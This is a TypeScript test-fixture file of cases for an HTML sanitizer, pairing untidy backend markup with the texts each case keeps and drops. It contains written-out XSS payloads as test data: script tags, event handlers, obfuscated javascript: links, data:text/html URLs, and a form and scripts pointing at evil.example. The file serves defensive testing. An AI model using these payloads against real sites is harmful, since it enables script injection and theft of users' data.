// Cases of hostile and ordinary backend HTML, shared by every test of a screen that draws it.
export interface HtmlCase {
  /**
   * Short label of the kind of markup the case covers; no two entries in the table share one, so a
   * failing case can be told by it.
   */
  name: string;
  /**
   * Markup as a backend might send it, kept untidy on purpose: upper-case tags, unquoted
   * attributes, a leading space before a scheme. In the third link of "javascript links" the
   * parser turns &#x09; into a tab, and URL parsing drops tabs, so it is still a script address
   * although the plain word never appears in the source. Tidying these strings would lose what
   * they test.
   */
  html: string;
  /** Texts the drawn HTML still holds. */
  keeps: string[];
  /** Texts (lower case) that must be gone. */
  drops: string[];
}

/**
 * Every case has something to keep, so empty output cannot pass. The expectations follow
 * sanitizeHtml called without a baseUrl: with one, "/uploadfiles/b.jpg" would come back as a full
 * address and miss its entry. Escaped plain text would fail too, since the kept tags would be
 * gone. In "sizes", the table's width="5000" and the cell's width="80" stay because width is an
 * allowed attribute, every height goes because it is not, and the picture's width of 100000 is
 * taken off by the IMG branch of the purifier's hook.
 */
export const htmlCases: HtmlCase[] = [
  {
    name: 'script',
    html: '<p>成份</p><script>alert(1)</script><SCRIPT src="//evil.example/x.js"></SCRIPT>',
    keeps: ['<p>成份</p>'],
    drops: ['<script', 'alert(1)', 'evil.example'],
  },
  {
    name: 'event handlers',
    html: '<img src=x onerror="alert(1)"><b onclick="steal()">粗体</b><p onmouseover=alert(2)>段</p>',
    keeps: ['<b>粗体</b>', '<p>段</p>'],
    drops: ['onerror', 'onclick', 'onmouseover', 'alert', 'steal'],
  },
  {
    name: 'javascript links',
    html: '<a href="javascript:alert(1)">甲</a><a href=" JaVaScRiPt:alert(2)">乙</a><a href="jav&#x09;ascript:alert(3)">丙</a>',
    keeps: ['甲', '乙', '丙'],
    drops: ['javascript', 'alert'],
  },
  {
    name: 'frames',
    html: '<iframe src="https://evil.example"></iframe><frameset><frame src="x"></frameset><p>后</p>',
    keeps: ['<p>后</p>'],
    drops: ['<iframe', '<frame', 'evil.example'],
  },
  {
    name: 'style and page heads',
    html: '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/a.css"><meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><p style="position:fixed;top:0">盖</p>',
    keeps: ['<p>盖</p>'],
    drops: ['<style', 'display:none', '<link', '<meta', '<base', 'position:fixed', 'evil.example'],
  },
  {
    name: 'forms and inputs',
    html: '<form action="https://evil.example/steal"><input name="pw" value="1"><button>提交</button><select><option>选项</option></select><textarea>文</textarea></form><p>留</p>',
    keeps: ['<p>留</p>'],
    drops: ['<form', '<input', '<button', '<select', '<textarea', 'evil.example', '提交', '选项'],
  },
  {
    name: 'objects',
    html: '<object data="x.swf"></object><embed src="x.swf"><svg><script>alert(1)</script></svg><math><mi>x</mi></math><p>余</p>',
    keeps: ['<p>余</p>'],
    drops: ['<object', '<embed', '<svg', '<math', 'alert'],
  },
  {
    name: 'data addresses',
    html: '<img src="data:text/html;base64,PHNjcmlwdD4="><a href="data:text/html,<script>alert(1)</script>">链</a><img src="data:image/png;base64,iVBORw0KGgo=" alt="图">',
    keeps: ['data:image/png;base64,iVBORw0KGgo=', '链'],
    drops: ['data:text', 'alert'],
  },
  { name: 'svg picture', html: '<img src="data:image/svg+xml;base64,PHN2Zz4=" alt="矢量"><p>文</p>', keeps: ['<p>文</p>'], drops: ['svg'] },
  {
    name: 'formatting, lists, tables, headings',
    html: '<h3>【用法用量】</h3><p><b>口服</b>，<i>一次</i><u>一片</u><br>饭后</p><ul><li>甲</li></ul><ol><li>乙</li></ol><table><tbody><tr><th>规格</th><td colspan="2">0.25g</td></tr></tbody></table>',
    keeps: [
      '<h3>【用法用量】</h3>',
      '<b>口服</b>',
      '<i>一次</i>',
      '<u>一片</u>',
      '<br>',
      '<ul><li>甲</li></ul>',
      '<ol><li>乙</li></ol>',
      '<th>规格</th>',
      'colspan="2"',
    ],
    drops: [],
  },
  {
    name: 'sizes',
    html: '<table height="60000" width="5000"><tr height="9000"><td height="50000" width="80">格</td><th height="1">头</th></tr></table><img src="/uploadfiles/a.jpg" width="100000" height="100000" alt="大">',
    keeps: ['width="5000"', 'width="80"', '<td width="80">格</td>', '<th>头</th>', '<img src="/uploadfiles/a.jpg" alt="大">'],
    drops: ['height', '100000'],
  },
  {
    name: 'web pictures and links',
    html: '<img src="https://cdn.example/a.jpg" alt="图"><img src="/uploadfiles/b.jpg"><a href="https://www.example.org/x">官网</a>',
    keeps: ['src="https://cdn.example/a.jpg"', 'src="/uploadfiles/b.jpg"', 'href="https://www.example.org/x"', '官网'],
    drops: [],
  },
];
